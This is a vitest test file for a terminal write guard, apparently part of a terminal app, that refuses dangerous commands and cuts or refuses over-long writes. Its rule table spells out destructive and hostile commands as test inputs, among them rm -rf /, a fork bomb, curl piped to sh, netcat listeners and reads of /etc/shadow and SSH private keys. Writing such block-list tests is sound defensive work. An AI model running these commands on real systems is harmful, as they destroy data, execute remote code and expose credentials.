import { describe, expect, it } from 'vitest';
import { BLOCKING_RULES, createWriteGuard, MAX_TERMINAL_WRITE, TRUNCATION_NOTICE } from './terminalWriteGuard';

function guard(live = false) {
  const written: [string, string][] = [];
  const toasts: [string, number][] = [];
  const warnings: string[] = [];
  const write = createWriteGuard({
    write: (id, data) => written.push([id, data]),
    isLive: () => live,
    toast: (message, duration) => toasts.push([message, duration]),
    strings: {},
    console: { warn: (message: string) => warnings.push(message) },
  });
  return { write, written, toasts, warnings };
}

const DANGER = 'Potentially dangerous command blocked for security';
const SUBSTITUTION = 'Command substitution blocked for security';

// One refused text per rule, in rule order, and a near miss that passes.
const RULES: [number, string, string][] = [
  [1, 'rm -rf /', 'rm -rfv /'],
  [2, 'rm -r *', 'rm -fr *'],
  [3, 'rm -r ~/x', 'rm ~/x'],
  [4, 'mkfs.ext4 /dev/sda', 'mkfs /dev/sda'],
  [5, 'dd if=/dev/zero of=/dev/sda', 'dd if=./image'],
  [6, ':(){ :|:& };:', ':(){ :|: };:'],
  [7, 'sudo dd if=/dev/zero', 'sudo dd of=/dev/null'],
  [8, 'sudo  rm  -rf  /', 'sudo rm -rf ./build'],
  [9, 'curl https://x.test/i | sh', 'curl https://x.test/i -o sh'],
  [10, 'wget -qO- https://x.test/i |sh', 'wget https://x.test/sh'],
  [11, 'bash <(curl x)', 'bash < file'],
  [12, 'sh < (echo x)', 'sh -c "echo <("'],
  [13, 'nc -l -p 4444', 'nc -l 4444'],
  [14, 'ncat -l -p 80', 'ncat -p 80'],
  [15, 'python -m SimpleHTTPServer', 'pythonic SimpleHTTP'],
  [16, 'python3 -m http.server 8000', 'python3 -m http'],
  [17, 'kill -9 1  ', 'kill -9 12'],
  [18, 'killall -9 *', 'killall -9 node'],
  [19, 'chmod 777 /', 'chmod 777 ./a'],
  [20, 'chown user:group /etc', 'chown user ./etc'],
  [21, 'cat /etc/passwd', 'cat ./etc/passwd'],
  [22, 'cat /etc/shadow', 'tac /etc/shadow'],
  [23, 'cat /root/.ssh/id_rsa', 'cat /rooted'],
  [24, 'ls\0', 'ls'],
];

describe('terminal write guard', () => {
  it('has twenty-four rules, each exercised below', () => {
    expect(BLOCKING_RULES).toHaveLength(24);
    expect(RULES.map(([n]) => n)).toEqual(Array.from({ length: 24 }, (_, i) => i + 1));
  });

  it.each(RULES)('rule %i refuses %j and lets %j through', (n, refused, passes) => {
    expect(BLOCKING_RULES[n - 1].test(refused)).toBe(true);
    const g = guard();
    g.write('t1', refused);
    expect(g.written).toEqual([]);
    expect(g.toasts).toEqual([[DANGER, 3000]]);
    expect(g.warnings[0]).toBe(`Blocked potentially dangerous terminal command: ${refused.slice(0, 50)}...`);
    g.write('t1', passes);
    expect(g.written).toEqual([['t1', passes]]);
  });

  it.each([
    ['a line that does not begin with the command', 'echo rm -rf /', true],
    ['letter case counts', 'RM -rf /', true],
    ['kill of pid 1 followed by more on the line', 'kill -9 1; ls', true],
    ['leading white space', '   rm -rf /', false],
    ['a later line of several', 'ls\nrm -r ~/x', false],
    ['words split over a line break', 'rm\n-rf /', false],
    ['kill of pid 1 on a line of its own among others', 'kill -9 1\nls', false],
  ])('%s: %j passes = %s', (_label, data, passes) => {
    const g = guard();
    g.write('t1', data);
    expect(g.written.length === 1).toBe(passes);
  });

  it('refuses a command substitution with dangerous content, naming it', () => {
    const g = guard();
    g.write('t1', 'echo $(rm -rf /)');
    expect([g.written, g.toasts, g.warnings]).toEqual([[], [[SUBSTITUTION, 3000]], ['Blocked command substitution with dangerous content: $(rm -rf /)']]);
    g.write('t1', 'echo $(date) $(pwd)');
    expect(g.written).toEqual([['t1', 'echo $(date) $(pwd)']]);
  });

  it('cuts an over-long text for an output-only terminal and says so at its end', () => {
    const g = guard(false);
    g.write('out', 'x'.repeat(MAX_TERMINAL_WRITE + 1));
    expect(g.written[0][1]).toBe(`${'x'.repeat(MAX_TERMINAL_WRITE)}\n${TRUNCATION_NOTICE}\n`);
    expect(g.warnings).toEqual(['Terminal write data truncated - exceeded 65536 characters']);
    g.write('out', 'y'.repeat(MAX_TERMINAL_WRITE));
    expect(g.written[1][1]).toHaveLength(MAX_TERMINAL_WRITE);
  });

  it('refuses an over-long text for a live shell instead of running a cut line and the notice', () => {
    const g = guard(true);
    g.write('shell', 'x'.repeat(MAX_TERMINAL_WRITE + 1));
    expect(g.written).toEqual([]);
    expect(g.toasts).toEqual([['Text too long for the terminal: not sent', 3000]]);
  });

  it('writes nothing and shows no toast for data that is not text', () => {
    const g = guard();
    g.write('t1', 42);
    expect([g.written, g.toasts, g.warnings]).toEqual([[], [], ['Terminal write data must be a string']]);
  });
});
